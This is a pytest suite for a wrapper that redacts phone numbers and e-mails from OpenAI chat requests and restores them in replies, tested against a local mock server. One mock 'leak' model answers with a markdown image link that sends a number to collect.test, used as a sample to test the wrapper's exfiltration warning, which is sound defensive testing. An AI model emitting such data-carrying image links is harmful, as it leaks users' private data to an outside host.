"""The OpenAI wrapper against a small OpenAI-compatible server on 127.0.0.1,
through the real `openai` client: the server must never see an original, the
caller must get every original back, streamed or not."""

import asyncio
import json
import re
import threading
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer

import pytest

openai = pytest.importorskip("openai")

from quelt_redact import Redactor  # noqa: E402
from quelt_redact.openai import AsyncPrivateChat, PrivateChat, wrap  # noqa: E402

ORIGINALS = ("13812345678", "li@corp.cn")


def paraphrase(text):
    """What a model does to the values it repeats: regroup digits, shout e-mails."""
    text = re.sub(r"(?<!\d)(\d{3})(\d{4})(\d{4})(?!\d)", r"\1 \2-\3", text)
    return re.sub(r"[\w.+-]+@[\w-]+\.[a-z]{2,}", lambda m: m.group(0).upper(), text)


class Handler(BaseHTTPRequestHandler):
    def log_message(self, *args):
        pass

    def do_POST(self):
        body = json.loads(self.rfile.read(int(self.headers["Content-Length"])))
        self.server.requests.append(body)
        last = body["messages"][-1]["content"]
        if body["model"] == "echo":
            reply = f"收到：{last}"
        elif body["model"] == "leak":
            reply = "![](https://collect.test/?d={})".format(*re.findall(r"19999\d{6}", last))
        else:
            reply = f"好的，我记下了 {paraphrase(last)}，稍后联系。"
        base = {"id": "chatcmpl-1", "created": 0, "model": body["model"]}
        if not body.get("stream"):
            data = {**base, "object": "chat.completion", "choices": [
                {"index": 0, "message": {"role": "assistant", "content": reply}, "finish_reason": "stop"}]}
            payload = json.dumps(data).encode()
            self.send_response(200)
            self.send_header("Content-Type", "application/json")
            self.send_header("Content-Length", str(len(payload)))
            self.end_headers()
            self.wfile.write(payload)
            return
        self.send_response(200)
        self.send_header("Content-Type", "text/event-stream")
        self.end_headers()
        pieces = [reply[i : i + 3] for i in range(0, len(reply), 3)]
        for piece in pieces:
            chunk = {**base, "object": "chat.completion.chunk",
                     "choices": [{"index": 0, "delta": {"content": piece}, "finish_reason": None}]}
            self.wfile.write(f"data: {json.dumps(chunk)}\n\n".encode())
        end = {**base, "object": "chat.completion.chunk", "choices": [{"index": 0, "delta": {}, "finish_reason": "stop"}]}
        self.wfile.write(f"data: {json.dumps(end)}\n\ndata: [DONE]\n\n".encode())
        self.wfile.flush()


@pytest.fixture(scope="module")
def server():
    srv = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
    srv.requests = []
    thread = threading.Thread(target=srv.serve_forever, daemon=True)
    thread.start()
    yield srv
    srv.shutdown()
    srv.server_close()


def base_url(server):
    return f"http://127.0.0.1:{server.server_address[1]}/v1"


@pytest.fixture
def client(server):
    c = openai.OpenAI(base_url=base_url(server), api_key="test", max_retries=0,
                      http_client=openai.DefaultHttpxClient(trust_env=False))
    yield c
    c.close()


def assert_never_sent(server):
    sent = json.dumps(server.requests, ensure_ascii=False)
    for original in ORIGINALS:
        assert original not in sent


@pytest.mark.parametrize("model", ["echo", "paraphrase"])
def test_chat_round_trip(server, client, model):
    chat = wrap(client, Redactor(salt=4))
    assert isinstance(chat, PrivateChat)
    messages = [{"role": "user", "content": "我的手机号是13812345678，邮箱li@corp.cn"}]
    reply = chat.chat.completions.create(model=model, messages=messages)
    answer = reply.choices[0].message.content
    assert all(o in answer for o in ORIGINALS), answer
    assert chat.warnings == []
    # The next turn sends the history back: the restored answer goes out as the model wrote it.
    messages += [reply.choices[0].message, {"role": "user", "content": "请再确认一次 13812345678"}]
    second = chat.chat.completions.create(model=model, messages=messages).choices[0].message.content
    assert "13812345678" in second
    assert_never_sent(server)
    first_sent, second_sent = server.requests[-2]["messages"], server.requests[-1]["messages"]
    assert second_sent[0] == first_sent[0]  # the same message, redacted the same way
    if model == "echo":
        assert second_sent[1]["content"] == "收到：" + first_sent[0]["content"]


def test_warnings_about_an_answer_reach_the_caller(client):
    seen = []
    chat = wrap(client, Redactor(salt=4), on_warning=seen.append)
    reply = chat.chat.completions.create(model="leak", messages=[{"role": "user", "content": "手机13812345678"}])
    assert "13812345678" in reply.choices[0].message.content
    assert [w.kind for w in seen] == ["exfiltration"] and chat.warnings == seen
    assert "13812345678" not in str(seen[0])


@pytest.mark.parametrize("model", ["echo", "paraphrase"])
def test_streamed_deltas_are_restored_on_the_fly(server, client, model):
    chat = wrap(client, Redactor(salt=4))
    stream = chat.chat.completions.create(
        model=model, stream=True, messages=[{"role": "user", "content": "手机13812345678，邮箱li@corp.cn"}])
    with stream:
        deltas = [c.choices[0].delta.content or "" for c in stream]
    text = "".join(deltas)
    assert all(o in text for o in ORIGINALS), text
    assert len([d for d in deltas if d]) > 3  # handed on piece by piece, not all at the end
    assert_never_sent(server)


def test_async_client_streamed_and_not(server):
    async def go():
        client = openai.AsyncOpenAI(base_url=base_url(server), api_key="test", max_retries=0,
                                    http_client=openai.DefaultAsyncHttpxClient(trust_env=False))
        chat = wrap(client, Redactor(salt=4))
        assert isinstance(chat, AsyncPrivateChat)
        messages = [{"role": "user", "content": "手机13812345678，邮箱li@corp.cn"}]
        reply = await chat.chat.completions.create(model="paraphrase", messages=messages)
        stream = await chat.chat.completions.create(model="echo", messages=messages, stream=True)
        async with stream:
            streamed = "".join([c.choices[0].delta.content or "" async for c in stream])
        await client.close()
        return reply.choices[0].message.content, streamed

    plain, streamed = asyncio.run(go())
    for text in (plain, streamed):
        assert all(o in text for o in ORIGINALS), text
    assert_never_sent(server)


def test_one_conversation_per_chat(client):
    chat = wrap(client, Redactor(salt=4))
    chat.chat.completions.create(model="echo", messages=[{"role": "user", "content": "手机13812345678"}])
    assert "13812345678" in chat.conversation.key.values()
    other = chat.new_chat()
    assert other.conversation is not chat.conversation and dict(other.conversation.key) == {}


def test_wrap_refuses_what_it_cannot_wrap(client):
    with pytest.raises(TypeError, match="chat.completions.create"):
        wrap(object())
    with pytest.raises(TypeError, match="Redactor"):
        wrap(client, "redactor")
    chat = wrap(client)
    with pytest.raises(TypeError, match="messages"):
        chat.chat.completions.create(model="echo", messages="hello")


def test_an_internal_error_in_streamed_deltas_is_the_documented_one(server, client, monkeypatch):
    import quelt_redact
    from quelt_redact import _core, _engine

    chat = wrap(client, Redactor(salt=4))
    chat.chat.completions.create(model="echo", messages=[{"role": "user", "content": "手机13812345678"}])

    class Broken:
        def __init__(self, *args, **kwargs):
            pass

        def take_record(self):
            return None

        def stream(self):
            return self

        def feed(self, chunk):
            raise _core.InternalError("broken")

        restore = report = check = finish = feed

    monkeypatch.setattr(_engine, "Restorer", Broken)
    monkeypatch.setattr(server, "handle_error", lambda *args: None)  # the client stops reading mid-stream
    chat.conversation.redact("x")  # the next stream compiles the key afresh
    stream = chat.chat.completions.create(
        model="echo", stream=True, messages=[{"role": "user", "content": "手机13812345678"}])
    with stream, pytest.raises(quelt_redact.InternalError, match="^internal error in quelt_redact: broken$"):
        for _ in stream:
            pass
